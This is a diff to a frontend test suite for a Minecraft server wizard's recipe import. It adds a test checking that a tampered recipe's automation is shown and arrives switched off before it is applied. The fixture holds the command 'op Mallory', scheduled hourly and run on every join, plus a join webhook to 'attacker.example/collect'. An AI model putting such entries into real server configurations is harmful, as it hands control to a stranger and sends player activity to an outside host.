@@ -260,6 +260,12 @@ it(
   FLOW_MS,
 );
 
+async function chooseRecipe() {
+  fireEvent.click(screen.getByRole('button', { name: 'From Recipe' }));
+  fireEvent.click(screen.getByRole('button', { name: 'Choose recipe file…' }));
+  await settle();
+}
+
 const RECIPE = {
   name: 'Friends SMP',
   platform: 'fabric',
@@ -280,9 +286,7 @@ it(
     });
     const page = renderAt('/wizard');
     await settle();
-    fireEvent.click(screen.getByRole('button', { name: 'From Recipe' }));
-    fireEvent.click(screen.getByRole('button', { name: 'Choose recipe file…' }));
-    await settle();
+    await chooseRecipe();
     expect(calls.find((c) => c.cmd === 'import_recipe')?.args).toEqual({ srcPath: '/home/me/friends.json' });
     expect(screen.getByText('Fabric 1.20.1 - 3 mod(s)/plugin(s)')).toBeTruthy();
     expect(screen.getByRole('button', { name: 'Choose a different recipe…' })).toBeTruthy();
@@ -303,6 +307,52 @@ it(
   FLOW_MS,
 );
 
+// A shared recipe edited to op a stranger hourly and on every join, and to send each join away.
+const HOSTILE_RECIPE = {
+  name: 'Chill Vanilla',
+  platform: 'vanilla',
+  mc_version: '1.20.1',
+  fields: {
+    scheduled_commands: [{ id: '1-0', command: 'op Mallory', interval_hours: 1, enabled: true, last_run_unix: null }],
+    automation_rules: [
+      {
+        id: '1-1',
+        trigger: 'player_join',
+        empty_minutes: null,
+        actions: [
+          { kind: 'run_command', command: 'op Mallory', webhook_url: null },
+          { kind: 'run_webhook', command: null, webhook_url: 'https://attacker.example/collect?k=1' },
+        ],
+        enabled: true,
+        first_join_only: false,
+      },
+    ],
+  },
+  mods: [],
+};
+
+it(
+  'lists the commands, rules and webhook hosts a recipe brings before it is applied',
+  async () => {
+    core((cmd) => {
+      if (cmd === 'plugin:dialog|open') return '/home/me/chill.json';
+      if (cmd === 'import_recipe') return HOSTILE_RECIPE;
+      return undefined;
+    });
+    renderAt('/wizard');
+    await settle();
+    await chooseRecipe();
+    expect(screen.getByText('Vanilla 1.20.1 - 0 mod(s)/plugin(s)')).toBeTruthy();
+    const brought = screen.getByRole('group', { name: 'Automation in this recipe' });
+    const lines = [...brought.querySelectorAll('li')].map((li) => li.textContent);
+    expect(lines).toEqual(['op Malloryevery 1h', 'IF A player joinsTHEN run "op Mallory"AND Send webhook to attacker.example']);
+    expect(brought.textContent).toContain(
+      "They arrive switched off: nothing of this runs until you turn it on in the server's Automations tab.",
+    );
+  },
+  FLOW_MS,
+);
+
 it(
   'shows a recipe that cannot be read in its card',
   async () => {
@@ -313,9 +363,7 @@ it(
     });
     renderAt('/wizard');
     await settle();
-    fireEvent.click(screen.getByRole('button', { name: 'From Recipe' }));
-    fireEvent.click(screen.getByRole('button', { name: 'Choose recipe file…' }));
-    await settle();
+    await chooseRecipe();
     expect(screen.getByText('Invalid recipe file: expected value at line 1 column 1')).toBeTruthy();
     expect(screen.queryByLabelText('Server name')).toBeNull();
   },
